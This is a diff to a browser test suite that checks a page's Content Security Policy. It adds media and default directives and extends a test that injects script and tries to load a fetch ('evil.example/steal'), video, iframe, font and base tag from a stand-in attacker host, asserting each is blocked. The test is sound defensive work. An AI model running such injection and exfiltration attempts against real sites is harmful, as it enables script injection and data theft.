@@ -22,9 +22,11 @@ test('the page carries the policy before any script', async ({ page }) => {
   })
   const directives = Object.fromEntries((meta ?? '').split('; ').map((d) => [d.split(' ')[0], d.split(' ').slice(1)]))
   expect(directives).toEqual({
+    'default-src': ["'self'"],
     'script-src': ["'self'"],
     'connect-src': ["'self'", `https://${DEMO_HOST}`, `wss://${DEMO_HOST}`],
     'img-src': ["'self'", 'data:', 'blob:', `https://${DEMO_HOST}`],
+    'media-src': ["'self'", `https://${DEMO_HOST}`],
     'style-src': ["'self'", "'unsafe-inline'"],
     'object-src': ["'none'"],
     'base-uri': ["'none'"],
@@ -32,7 +34,7 @@ test('the page carries the policy before any script', async ({ page }) => {
   })
 })
 
-test('the policy stops injected script, foreign connections and a planted base', async ({ page }) => {
+test('the policy stops injected script, foreign connections, media, frames and fonts, and a planted base', async ({ page }) => {
   const violations = await recordViolations(page)
   await ready(page)
   const outcome = await page.evaluate(async () => {
@@ -48,16 +50,27 @@ test('the policy stops injected script, foreign connections and a planted base',
     handler.src = '/missing.png'
     document.body.append(handler)
     const fetched = await fetch('https://evil.example/steal').then(() => 'sent', () => 'refused')
+    const video = document.createElement('video')
+    video.preload = 'auto'
+    video.src = 'https://evil.example/v.mp4'
+    document.body.append(video)
+    const frame = document.createElement('iframe')
+    frame.src = 'https://evil.example/frame'
+    document.body.append(frame)
+    const font = await new FontFace('planted', 'url(https://evil.example/f.woff2)').load().then(() => 'loaded', () => 'refused')
     const base = document.createElement('base')
     base.href = 'https://evil.example/'
     document.head.append(base)
     await new Promise((r) => setTimeout(r, 300))
-    return { inline: w.__inline, handler: w.__handler, fetched, baseKept: document.baseURI === location.href }
+    video.remove()
+    frame.remove()
+    return { inline: w.__inline, handler: w.__handler, fetched, font, baseKept: document.baseURI === location.href }
   })
   expect(outcome).toEqual({
     inline: undefined,
     handler: undefined,
     fetched: 'refused',
+    font: 'refused',
     baseKept: true,
   })
   expect(await violations()).toEqual(expect.arrayContaining([
@@ -65,6 +78,9 @@ test('the policy stops injected script, foreign connections and a planted base',
     'script-src-elem https://evil.example/x.js',
     expect.stringMatching(/^script-src-attr inline/),
     'connect-src https://evil.example/steal',
+    'media-src https://evil.example/v.mp4',
+    expect.stringMatching(/^frame-src https:\/\/evil\.example/),
+    'font-src https://evil.example/f.woff2',
     expect.stringMatching(/^base-uri https:\/\/evil\.example/),
   ]))
 })
